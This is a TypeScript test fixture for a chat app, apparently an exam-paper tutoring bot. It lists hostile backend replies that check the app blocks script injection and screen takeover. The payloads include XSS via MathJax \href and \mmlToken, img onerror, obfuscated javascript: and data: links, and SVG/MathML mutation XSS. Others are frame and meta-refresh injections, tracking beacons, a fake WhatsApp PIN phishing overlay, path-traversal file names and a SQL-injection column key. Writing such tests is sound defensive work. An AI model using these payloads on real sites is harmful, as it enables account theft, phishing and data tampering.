// Robot replies written to take over the app: each tries to run script, cover or restyle the
// screen, make the app fetch from another origin, or file something it must not.

/** What a payload's script would leave behind if it ever ran. */
export function mark(name: string): string {
  // The expression makes the array on first use, so it needs no set-up in the page. Its single
  // quotes let it stand inside a double-quoted attribute, so a name must hold no quote of either
  // kind.
  return `(window.__pwned=window.__pwned||[]).push('${name}')`;
}

/**
 * The name ties a payload to its bubble, its findings and its path on the other origin, so it must
 * be unique in the list.
 */
export interface HostilePayload {
  name: string;
  /** The reply the hostile backend sends; `elsewhere` is an address on another origin, per payload. */
  reply(elsewhere: string): Record<string, unknown>;
  /** The learner's own message (default: a plain question naming the payload). */
  ask?: string;
  /** The bubble's text holds TeX: its maths is waited for before the checks. */
  typeset?: boolean;
  /** Document chips and pictures the bubble must show. */
  chips?: number;
  /**
   * Left undefined, a count is not checked at all; zero is a real expectation, as `chips: 0` of
   * refused-columns shows.
   */
  images?: number;
  /** Suggestion labels that must be shown as typed. */
  suggestions?: string[];
  /** File names that must never get a row. */
  noRows?: string[];
}

const text = (...texts: string[]) => ({ type: 'text', texts });
const buttons = (...titles: string[]) => ({ type: 'buttons', buttons: titles.map((t) => ({ 'display-text': t, value: 'hi' })) });
/**
 * The fields are spread last, so a payload can override a default or add a key that is no column.
 */
const doc = (fields: Record<string, unknown>) => ({ type: 'paper', subject: 'mathematics', grade: '12', release_year: 2019, ...fields });

// One small PNG (1×1, opaque).
const PNG_1X1 = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNk+A8AAQUBAScY42YAAAAASUVORK5CYII=';

/**
 * Each name breaks a different rule: parent steps, absolute paths, a drive letter, backslashes,
 * length (296 letters plus `.pdf` make 300 characters), a lone dot, the ending of an unfinished
 * download and a NUL character.
 */
export const UNSAFE_DOCUMENT_NAMES = [
  '../x.pdf',
  '/etc/passwd',
  'C:\\x.pdf',
  '..\\..\\x.pdf',
  `${'a'.repeat(296)}.pdf`,
  '.',
  'x.pdf.part',
  'nul\u0000byte.pdf',
];

/**
 * The replies go out in this order into one conversation and stay in its history, so what one of
 * them does to the screen is still there when the later ones are checked.
 */
export const HOSTILE_PAYLOADS: HostilePayload[] = [
  {
    name: 'tex-href',
    typeset: true,
    // String.raw keeps the backslashes; in an ordinary template `\(` would arrive as a bare
    // bracket and no maths would be recognised.
    reply: () => ({ text: text(String.raw`Tap \(\href{javascript:${mark('tex-href')}}{\text{here}}\) to continue`) }),
  },
  {
    name: 'tex-require-html',
    typeset: true,
    // `\require` asks MathJax to load an extension while typesetting, a second way to `\href`
    // where the command is not there from the start.
    reply: () => ({ text: text(String.raw`\(\require{html}\href{javascript:${mark('tex-require-html')}}{\text{here}}\)`) }),
  },
  {
    name: 'tex-class-cssid',
    typeset: true,
    reply: () => ({ text: text(String.raw`\(\class{fullscreen}{\cssId{chat-input}{x}}\) and \(\style{color:red}{y}\)`) }),
  },
  {
    name: 'tex-mmltoken',
    typeset: true,
    // `\mmlToken` writes its bracketed attributes straight onto the MathML element, so link, style
    // and class are tried without `\href`, `\style` or `\class`.
    reply: () => ({
      text: text(String.raw`\(\mmlToken{mi}[href="javascript:${mark('tex-mmltoken')}",style="position:fixed;inset:0",class="fullscreen"]{x}\)`),
    }),
  },
  {
    name: 'suggestion-tex',
    typeset: true,
    suggestions: [String.raw`\(\href{javascript:${mark('suggestion-tex')}}{\text{Tap me}}\)`, String.raw`$$\frac{a}{b}$$`],
    // The titles must match `suggestions` character for character. The formula in the text gives
    // the check some maths to wait for, since the labels themselves must hold none.
    reply: () => ({
      text: text(String.raw`Pick one: \(y\)`),
      buttons: buttons(String.raw`\(\href{javascript:${mark('suggestion-tex')}}{\text{Tap me}}\)`, String.raw`$$\frac{a}{b}$$`),
    }),
  },
  {
    name: 'suggestion-markup',
    suggestions: [`<img src=x onerror="${mark('suggestion-markup')}">`, '<b>bold</b>'],
    reply: () => ({ text: text('Choose'), buttons: buttons(`<img src=x onerror="${mark('suggestion-markup')}">`, '<b>bold</b>') }),
  },
  {
    name: 'chip-title-tex',
    typeset: true,
    chips: 1,
    reply: () => ({
      text: text(String.raw`Here it is \(y\)`),
      pdf: { type: 'pdf', files: [doc({ file_name: '$$x^2$$ p1 2019.pdf', file_link: '' })] },
    }),
  },
  {
    name: 'chip-title-markup',
    chips: 1,
    reply: () => ({
      text: text('Here it is'),
      pdf: { type: 'pdf', files: [doc({ file_name: `<img src=x onerror="${mark('chip-title-markup')}"> p2 2019.pdf`, file_link: '' })] },
    }),
  },
  {
    name: 'remote-img',
    // With the per-payload address, a fetch would be counted as `/remote-img/track.gif`.
    reply: (elsewhere) => ({ text: text(`Look<img src="${elsewhere}/track.gif" width="1" height="1">`) }),
  },
  {
    name: 'img-onerror',
    reply: () => ({ text: text(`<img src="/nothing-here.png" onerror="${mark('img-onerror')}">`) }),
  },
  {
    name: 'js-link',
    // Browsers skip the leading spaces and ignore the case of a scheme, so comparing the raw text
    // with `javascript:` would miss this link.
    reply: () => ({ text: text(`<a href="  jAvAsCrIpT:${mark('js-link')}">tap</a> or <a href="vbscript:x">this</a>`) }),
  },
  {
    name: 'data-link',
    reply: () => ({ text: text(`<a href="data:text/html,<script>${mark('data-link')}</script>">tap</a>`) }),
  },
  {
    name: 'svg-math-mxss',
    // The nesting makes the HTML parser switch between SVG, MathML and HTML rules, so content that
    // is plain text in one parse can become an element when the result is written out and parsed
    // again.
    reply: () => ({
      text: text(
        `<svg><a xlink:href="javascript:${mark('svg-math-mxss')}"><text x="0" y="20">tap</text></a></svg>` +
          `<math><mtext><table><mglyph><style><img src=x onerror="${mark('svg-math-mxss')}">`,
      ),
    }),
  },
  {
    name: 'embedded-frames',
    reply: (elsewhere) => ({
      text: text(`<iframe src="${elsewhere}/frame"></iframe><object data="${elsewhere}/object"></object><embed src="${elsewhere}/embed">`),
    }),
  },
  {
    name: 'head-tags',
    // A surviving base would redirect relative addresses, and the refresh would take the whole
    // page off the chat.
    reply: (elsewhere) => ({
      text: text(
        `<base href="${elsewhere}/"><link rel="stylesheet" href="${elsewhere}/x.css">` +
          `<meta http-equiv="refresh" content="0;url=${elsewhere}/refresh">hello`,
      ),
    }),
  },
  {
    name: 'app-classes',
    reply: () => ({ text: text('<div class="fullscreen bg-white" id="chat-input">covered</div><p class="fixed-full">x</p>') }),
  },
  {
    name: 'srcset-ping',
    // The phone page has a device scale factor of 2, so a browser would choose the `2x` candidate
    // over the local `src`. A ping goes out only on a click, so the attribute itself is looked for
    // too.
    reply: (elsewhere) => ({
      text: text(`<img src="/app/bothead-hello.svg" srcset="${elsewhere}/srcset.png 2x"><a href="https://example.invalid/" ping="${elsewhere}/ping">read</a>`),
    }),
  },
  {
    name: 'css-background',
    reply: (elsewhere) => ({ text: text(`<p style="background:url(${elsewhere}/bg.png)">x</p><table background="${elsewhere}/tb.png"><tr><td>y</td></tr></table>`) }),
  },
  {
    name: 'unsafe-document-names',
    chips: 1,
    noRows: UNSAFE_DOCUMENT_NAMES,
    // The ordinary last entry is the one chip expected: it shows that the list was worked through
    // and not dropped as a whole.
    reply: (elsewhere) => ({
      text: text('Your papers'),
      pdf: {
        type: 'pdf',
        files: [
          ...UNSAFE_DOCUMENT_NAMES.map((name, i) => doc({ file_name: name, file_link: `${elsewhere}/doc-${i}.pdf` })),
          doc({ file_name: 'hostile control p1 2019.pdf', file_link: '' }),
        ],
      },
    }),
  },
  {
    name: 'refused-columns',
    chips: 0,
    noRows: ['refused columns p1 2019.pdf'],
    reply: (elsewhere) => ({
      text: text('One more'),
      pdf: {
        type: 'pdf',
        files: [doc({ file_name: 'refused columns p1 2019.pdf', file_link: `${elsewhere}/columns.pdf`, 'x); DROP TABLE papers; --': 1 })],
      },
    }),
  },
  {
    name: 'unsafe-picture-name',
    images: 1,
    noRows: ['../evil.png'],
    // The second picture must appear, and its stored row is what the database check waits for.
    reply: () => ({
      text: text('Pictures'),
      image: {
        type: 'image',
        files: [
          { file_name: '../evil.png', base_64_encoded_file: PNG_1X1 },
          { file_name: 'fine.png', base_64_encoded_file: PNG_1X1 },
        ],
      },
    }),
  },
  {
    name: 'fixed-form',
    reply: (elsewhere) => ({
      text: text(
        'x<div style="position:fixed;inset:0;background:#fff;z-index:9999">Session expired. Enter your WhatsApp PIN' +
          `<form action="${elsewhere}/steal"><input name="pin" placeholder="PIN" autofocus><button>OK</button></form></div>`,
      ),
    }),
  },
  {
    name: 'tex-style-overlay',
    typeset: true,
    // With zero opacity the overlay cannot be seen in a screenshot; the computed position and a
    // tap on the page give it away.
    reply: () => ({
      text: text(
        String.raw`x \(\style{position:fixed;top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:9999}{\href{javascript:${mark('tex-style-overlay')}}{\text{x}}}\)`,
      ),
    }),
  },
  {
    name: 'tex-bbox',
    typeset: true,
    reply: () => ({ text: text(String.raw`\(\bbox[position:fixed;top:0;left:0;width:100vw;height:100vh;background:white]{x}\)`) }),
  },
  {
    // Last: on a build that lets it through, the input is gone for good.
    name: 'style-tag',
    // The first rule hides the very element the screen check looks for, and the red is the colour
    // it compares the body with.
    reply: () => ({ text: text('x<style>[data-test=chat-input]{display:none!important}</style><style>body{background:red}</style>') }),
  },
];
